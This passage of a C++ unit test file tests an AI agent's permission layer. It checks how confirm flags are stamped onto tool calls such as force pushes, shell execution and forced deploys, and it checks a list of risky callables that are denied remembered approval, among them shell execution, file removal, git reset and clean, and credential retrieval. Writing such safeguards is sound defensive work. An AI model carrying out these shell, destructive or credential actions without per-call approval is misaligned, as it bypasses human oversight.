      {CallView("project.worktree_exit", "irreversible", R"({"Mode":"discard","force":true})"), R"({"Mode":"discard"})",
       R"({"Mode":"discard","force":true})"},
      {CallView("cloudaccount.content_install", "mutating", R"({"Slug":"s","Confirm":true})"), R"({"Slug":"s"})",
       R"({"Confirm":true,"Slug":"s"})"},
      {CallView("project.git_push", "irreversible", R"({"FORCE":true,"Remote":"origin"})"), R"({"Remote":"origin"})",
       R"({"FORCE":true,"Remote":"origin"})"},
      {CallView("shell.exec", "irreversible", R"({"Command":"ls","Confirm":true,"Dir":"/tmp"})"),
       R"({"Command":"ls","Confirm":false,"Dir":"/tmp"})",
       R"({"ApprovedPaths":["/tmp"],"Command":"ls","Confirm":true,"Dir":"/tmp"})"},
      {CallView("shell.exec", "irreversible", R"({"Command":"ls","Dir":"/nonexistent-root/proj"})"),
       R"({"Command":"ls","Confirm":true,"Dir":"/nonexistent-root/proj"})",
       R"({"Command":"ls","Confirm":true,"Dir":"/nonexistent-root/proj"})"},
      {CallView("mcp.srv1.deploy", "irreversible", R"({"force":true})"), R"({"force":true})", R"({"force":true})"},
  };
  for (const Case& c : cases) {
    for (const bool confirmed : {false, true}) {
      std::vector<tools::ToolCallView> calls = {c.call};
      StampConfirm(calls, roots, confirmed);
      EXPECT_EQ(calls[0].input.Text(), confirmed ? c.confirmed : c.unconfirmed) << c.call.call.CallableID;
    }
  }
}

TEST(PermissionDecisionTest, RememberedApprovalsExcludeRiskyCallables) {
  for (const char* id : {"shell.bash", "shell.exec", "project.shell_exec", "project.rm", "workspace.git_push",
                         "workspace.git_reset", "workspace.git_clean", "vault.credential_get", "x.delete_all",
                         "appmanager.register", "invoke_callable", "frontend_debug"}) {
    EXPECT_FALSE(MayRememberProjectApproval(id)) << id;
  }
  for (const char* id : {"project.write", "project.edit", "workspace.git_commit"}) {
    EXPECT_TRUE(MayRememberProjectApproval(id)) << id;
  }
}

}  // namespace
}  // namespace quillnest::agent::permission
